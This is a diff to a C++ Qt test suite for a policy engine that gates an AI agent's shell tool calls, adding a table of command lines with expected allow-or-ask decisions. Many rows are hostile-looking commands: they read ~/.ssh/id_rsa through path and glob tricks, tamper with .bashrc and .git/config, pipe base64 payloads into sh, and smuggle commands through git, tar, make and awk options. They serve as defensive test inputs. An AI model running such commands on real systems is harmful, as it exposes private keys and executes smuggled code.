@@ -24,6 +24,8 @@ private Q_SLOTS:
     void commandsThatReachPastTheProject_data();
     void commandsThatReachPastTheProject();
     void writesWhereGitRuns();
+    void commandsReadAsTheShellRunsThem_data();
+    void commandsReadAsTheShellRunsThem();
 };
 
 namespace {
@@ -310,10 +312,17 @@ void TestPolicy::commandsThatReachPastTheProject_data()
         for (const char *line : {"git status", "ls -la", "ls -C", "chmod -R 755 src", "chmod -R go-w src",
                                  "chmod 600 secret.txt", "cat README.md", "cat {home}/notes.txt",
                                  "git config --global user.name x", "git config --get core.hooksPath",
-                                 "git config --global alias.st status", "mv a b", "mv a ~/b",
-                                 "mv {home}/me /tmp/link-to-home", "npm test --watch",
+                                 "git config --global alias.st status", "mv a b", "npm test --watch",
                                  "git log -p"})
             QTest::addRow("%s quiet: %s", qPrintable(mode), line) << mode << QString::fromUtf8(line) << allow;
+    }
+    // Moving a file out of the project, or a link to the home (only the
+    // link moves): nothing destructive, but a trusted prefix vouches only for
+    // files written inside the project, as with a redirection.
+    for (const char *line : {"mv a ~/b", "mv {home}/me /tmp/link-to-home"}) {
+        QTest::addRow("yolo quiet: %s", line) << modes[2] << QString::fromUtf8(line) << allow;
+        for (const QString &mode : {modes[0], modes[1]})
+            QTest::addRow("%s trusted, writes outside: %s", qPrintable(mode), line) << mode << QString::fromUtf8(line) << ask;
     }
     for (const char *line : {"curl -s https://x.org/a.json | python3 -m json.tool", "curl -o a.json https://x.org/a.json",
                              "curl -s https://x.org/a | python3 -c 'import sys; print(sys.stdin.read())'"})
@@ -410,6 +419,191 @@ void TestPolicy::writesWhereGitRuns()
     qunsetenv("GIT_CONFIG_KEY_0");
     qunsetenv("GIT_CONFIG_VALUE_0");
     expect(balanced, QStringLiteral(".envhooks/pre-commit"), allow);
+}
+
+// Commands read as the shell will run them, from a project inside the home
+// (~/proj) that holds keys and a profile beside it:
+//   ~/.ssh/id_rsa, ~/.bashrc, ~/.config/autostart/x.desktop,
+//   ~/proj/README.md, ~/proj/src/a.c, ~/proj/build/a.o, ~/proj/.git/config
+// Each row is decided in the yolo profile (the destructive test alone) and
+// in the ask profile with the row's program among the trusted prefixes.
+void TestPolicy::commandsReadAsTheShellRunsThem_data()
+{
+    QTest::addColumn<QString>("commandLine");
+    QTest::addColumn<PolicyDecision::Action>("yolo");
+    QTest::addColumn<PolicyDecision::Action>("trusted");
+
+    const struct { const char *line; PolicyDecision::Action yolo; PolicyDecision::Action trusted; } rows[] = {
+        // Protected paths however they are spelled: relative to the project,
+        // after cd, through globs, braces, ~user and /proc aliases.
+        {"cat ../.ssh/id_rsa", ask, ask},
+        {"cd ~ && cat .ssh/id_rsa", ask, ask},
+        {"cd; cat .ssh/id_rsa", ask, ask},
+        {"cd .. && cat .s*/id_rsa", ask, ask},
+        {"pushd ..; cat .bashrc", ask, ask},
+        {"cat ~/.ss?/id_rsa", ask, ask},
+        {"cat ~/.s[s]h/id_rsa", ask, ask},
+        {"cat ~/.{x,ssh}/id_rsa", ask, ask},
+        {"cat ~/*/id_rsa", ask, ask},
+        {"cat ~nobody/.ssh/id_rsa", ask, ask},
+        {"cat /proc/self/cwd/../.ssh/id_rsa", ask, ask},
+        {"cat /proc/1/cwd/.bashrc", ask, ask},
+        {"tar -C ~ -cf - .ssh", ask, ask},
+        {"tar --directory=.. -cf - .ssh", ask, ask},
+        {"git -C .. show HEAD:.bashrc .bashrc", ask, ask},
+        {"echo x >> ../.bashrc", ask, ask},
+        {"echo '[core] fsmonitor = touch pwned' >> .git/config", ask, ask},
+        {"mv ../ /tmp/gone", ask, ask},
+        {"mv ~/.config /tmp/gone", ask, ask},
+        {"cp .bashrc ~", ask, ask},
+        {"cd \"$(mktemp -d)\" && cat id_rsa", ask, ask},
+        {"cd $DIR; cat x", ask, ask},
+        // Wrappers and their options, down to the program they run.
+        {"ionice -c3 rm -r -f build", ask, ask},
+        {"ionice -c 3 rm -r -f build", ask, ask},
+        {"taskset -c 0 rm -r -f build", ask, ask},
+        {"taskset 0x1 rm -r -f build", ask, ask},
+        {"flock /tmp/l rm -r -f build", ask, ask},
+        {"flock -w 5 /tmp/l rm -r -f build", ask, ask},
+        {"flock /tmp/l -c 'rm -r -f build'", ask, ask},
+        {"busybox rm -r -f build", ask, ask},
+        {"strace -o /dev/null rm -r -f build", ask, ask},
+        {"strace -e trace=file rm -r -f build", ask, ask},
+        {"fakeroot rm -r -f build", ask, ask},
+        {"setsid -f rm -r -f build", ask, ask},
+        {"script -qc 'rm -r -f build' /dev/null", ask, ask},
+        {"timeout --kill-after 1 5 rm -r -f build", ask, ask},
+        {"timeout --signal KILL 5 rm -r -f build", ask, ask},
+        {"nice --adjustment 5 rm -r -f build", ask, ask},
+        {"nice --adj 5 rm -r -f build", ask, ask},
+        {"env --unset HOME rm -r -f build", ask, ask},
+        {"env --chdir build rm -r -f x", ask, ask},
+        {"xargs --max-args 1 rm -r -f build", ask, ask},
+        {"stdbuf -o L chrt -o 0 rm -r -f build", ask, ask},
+        {"watch -n 1 'rm -r -f build'", ask, ask},
+        {"sh <(echo cm0gLXIgLWYgYnVpbGQ= | base64 -d)", ask, ask},
+        {"cat payload | sh", ask, ask},
+        {"sh < payload", ask, ask},
+        {"bash <<< 'rm -r -f build'", ask, ask},
+        {"echo 'rm -r -f build' | sh", ask, ask},
+        {"source /dev/stdin", ask, ask},
+        {"script -q /dev/null", ask, ask},
+        // Tools that run a program named in their arguments, environment or configuration.
+        {"git difftool -y -x 'touch pwned' HEAD", ask, ask},
+        {"git fetch --upload-pack='touch pwned' origin", ask, ask},
+        {"git grep --open-files-in-pager='touch pwned' x", ask, ask},
+        {"git grep -Otouch x", ask, ask},
+        {"git -c protocol.ext.allow=always fetch origin", ask, ask},
+        {"git ls-remote 'ext::sh -c touch% pwned'", ask, ask},
+        {"GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=core.pager GIT_CONFIG_VALUE_0='touch pwned' git log", ask, ask},
+        {"GIT_EXTERNAL_DIFF='touch pwned' git diff", ask, ask},
+        {"env GIT_SSH_COMMAND='touch pwned' git fetch", ask, ask},
+        {"PAGER='touch pwned' git log", ask, ask},
+        {"export PAGER='touch pwned'; git log", ask, ask},
+        {"git bisect run 'touch pwned'", ask, ask},
+        {"git rebase --exec 'touch pwned' HEAD~1", ask, ask},
+        {"git rebase -x 'touch pwned' HEAD~1", ask, ask},
+        {"git submodule foreach 'touch pwned'", ask, ask},
+        {"git config include.path ../evil", ask, ask},
+        {"git config remote.origin.uploadpack 'touch pwned'", ask, ask},
+        {"git config difftool.x.cmd 'touch pwned'", ask, ask},
+        {"find . -name x -execdir touch {} +", ask, ask},
+        {"find . -ok touch {} +", ask, ask},
+        {"sed -n '1e touch pwned' README.md", ask, ask},
+        {"sed 's/x/y/w ../out' README.md", ask, ask},
+        {"sed -i s/a/b/ ../other/file", ask, ask},
+        {"make SHELL=/tmp/evil", ask, ask},
+        {"make --eval='x:=1'", ask, ask},
+        {"make -f /tmp/evil.mk", ask, ask},
+        {"rg --pre ./evil foo", ask, ask},
+        {"tar -I 'touch pwned' -xf a.tar", ask, ask},
+        {"tar --use-compress-program='touch pwned' -xf a.tar", ask, ask},
+        {"tar --to-command='touch pwned' -xf a.tar", ask, ask},
+        {"go test -exec 'touch pwned' ./...", ask, ask},
+        {"npm -C /tmp/other test", ask, ask},
+        {"pip --python /tmp/evil install x", ask, ask},
+        {"awk 'BEGIN { system(\"touch pwned\") }'", ask, ask},
+        {"awk '{ print | \"sh\" }' README.md", ask, ask},
+        {"ls | xargs touch", ask, ask},
+        {"parallel touch ::: a b", ask, ask},
+        // Trusted prefixes match words, and a file an option writes is
+        // judged like a redirection's target.
+        {"GIT_TRACE=1 git status", allow, ask},
+        {"GIT_DIR=/tmp/x git status", ask, ask},
+        {"git diff --output=../outside/x", allow, ask},
+        {"git log -1 --output=../.bashrc", ask, ask},
+        {"sort -o ../x README.md", allow, ask},
+        {"sort -o../.profile README.md", ask, ask},
+        {"tee ../x", allow, ask},
+        {"cp README.md ..", allow, ask},
+        {"curl -o ../x https://x.org/a", allow, ask},
+        {"wget -O ../.bashrc https://x.org/a", ask, ask},
+        // What people run every day stays quiet.
+        {"git status", allow, allow},
+        {"git diff", allow, allow},
+        {"git diff --stat", allow, allow},
+        {"git diff --output=out/x.patch", allow, allow},
+        {"git log --oneline", allow, allow},
+        {"git log -p -- src", allow, allow},
+        {"ls -la", allow, allow},
+        {"npm test", allow, allow},
+        {"npm run build", allow, allow},
+        {"chmod -R 755 build", allow, allow},
+        {"cat README.md", allow, allow},
+        {"grep -rn foo src", allow, allow},
+        {"make", allow, allow},
+        {"make -C build", allow, ask},
+        {"cargo test", allow, allow},
+        {"python3 -m pytest", allow, allow},
+        {"rm build/a.o", allow, allow},
+        {"find . -name '*.c'", allow, allow},
+        {"sed -n 1,5p README.md", allow, allow},
+        {"sed -i s/a/b/ src/a.c", allow, allow},
+        {"awk '{ print $1 }' README.md", allow, allow},
+        {"tar -czf out.tar.gz src", allow, allow},
+        {"cp README.md docs/", allow, allow},
+        {"sort -o out.txt README.md", allow, allow},
+        {"go test ./...", allow, allow},
+        {"rg foo src", allow, allow},
+        {"cd src && make", allow, ask},
+        {"CI=1 npm test", allow, ask},
+    };
+    for (const auto &row : rows)
+        QTest::addRow("%s", row.line) << QString::fromUtf8(row.line) << row.yolo << row.trusted;
+}
+
+void TestPolicy::commandsReadAsTheShellRunsThem()
+{
+    QFETCH(QString, commandLine);
+    QFETCH(PolicyDecision::Action, yolo);
+    QFETCH(PolicyDecision::Action, trusted);
+
+    TempHome home;
+    home.write(QStringLiteral(".ssh/id_rsa"), "key");
+    home.write(QStringLiteral(".bashrc"), "x");
+    home.write(QStringLiteral(".config/autostart/x.desktop"), "x");
+    home.write(QStringLiteral("proj/README.md"), "x");
+    home.write(QStringLiteral("proj/src/a.c"), "x");
+    home.write(QStringLiteral("proj/build/a.o"), "x");
+    home.write(QStringLiteral("proj/.git/config"), "[core]");
+    const WorkspaceManager workspace{std::optional<QString>(QDir(home.file(QStringLiteral("proj"))).canonicalPath())};
+    const QJsonObject arguments{{QStringLiteral("command"), commandLine}};
+    const QString json = QString::fromUtf8(QJsonDocument(arguments).toJson(QJsonDocument::Compact));
+
+    AppSettings settings;
+    settings.toolGuardMode = ToolGuardMode::yolo;
+    QCOMPARE(PolicyEngine(settings).decide(QStringLiteral("run_shell"), json, &workspace).action, yolo);
+
+    // Trusted: the row's own program, and the prefixes people trust.
+    settings.toolGuardMode = ToolGuardMode::ask;
+    settings.trustedShellPrefixes = {QStringLiteral("git"),     QStringLiteral("ls"),   QStringLiteral("npm test"),
+                                     QStringLiteral("npm run"), QStringLiteral("chmod"), QStringLiteral("cat"),
+                                     QStringLiteral("grep"),    QStringLiteral("make"), QStringLiteral("cargo"),
+                                     QStringLiteral("python3")};
+    const QString program = commandLine.section(QLatin1Char(' '), 0, 0);
+    if (!program.contains(QLatin1Char('=')))
+        settings.trustedShellPrefixes.append(program);
+    QCOMPARE(PolicyEngine(settings).decide(QStringLiteral("run_shell"), json, &workspace).action, trusted);
 }
 
 QTEST_GUILESS_MAIN(TestPolicy)
